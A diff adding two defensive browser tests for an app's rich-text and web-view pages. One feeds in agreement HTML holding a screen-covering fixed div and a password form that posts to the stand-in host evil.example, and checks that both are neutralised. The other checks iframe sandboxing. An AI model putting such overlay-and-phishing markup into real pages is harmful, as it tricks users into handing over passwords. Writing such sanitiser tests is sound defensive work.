@@ -171,6 +171,34 @@ describe('safety', () => {
     expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined();
   });
 
+  it('drops forms and positioning from the agreement text and keeps its formatting', async () => {
+    await fetch(`${origin()}/api/__test/xieyi`, {
+      method: 'POST',
+      headers: { 'content-type': 'application/json' },
+      body: JSON.stringify({
+        agreement:
+          '<h3 style="color: rgb(200, 0, 0); text-align: center">协议</h3><div style="position:fixed;inset:0;z-index:99;background:#000">盖住</div><form action="https://evil.example/"><input name="pw"><button>提交</button></form>',
+      }),
+    });
+    const { page } = await start('/pagesSub/pages/xieyi/index');
+    const body = screen(page, 'pagesSub/pages/xieyi/index').locator('.rich-text');
+    await body.locator('h3').waitFor();
+    expect(await body.locator('h3').evaluate((h) => [getComputedStyle(h).color, getComputedStyle(h).textAlign])).toEqual(['rgb(200, 0, 0)', 'center']);
+    expect(await body.locator('div').evaluate((d) => getComputedStyle(d).position)).toBe('static');
+    expect(await body.locator('form, input, button').count()).toBe(0);
+    // the back button is still the thing at the top left
+    expect(await page.evaluate(() => document.elementFromPoint(20, 20)?.closest('.rich-text'))).toBeNull();
+  });
+
+  it('a page of this site in the web view is sandboxed however its address is written', async () => {
+    for (const src of ['/api/pages/privacy', `${origin()}/api/pages/privacy`, `${origin()}/#/pages/index/index`]) {
+      const { page } = await start(`/pagesSub/pages/webview/index?src=${encodeURIComponent(src)}`);
+      const sandbox = await screen(page, 'pagesSub/pages/webview/index').locator('iframe').getAttribute('sandbox');
+      expect(sandbox, src).not.toBeNull();
+      expect(sandbox, src).not.toContain('allow-same-origin');
+    }
+  });
+
   it('the web view shows http(s) pages and refuses other addresses', async () => {
     const { page } = await start('/pagesSub/pages/user/loginpanel');
     await screen(page, 'pagesSub/pages/user/loginpanel').getByText('《用户协议》').click();
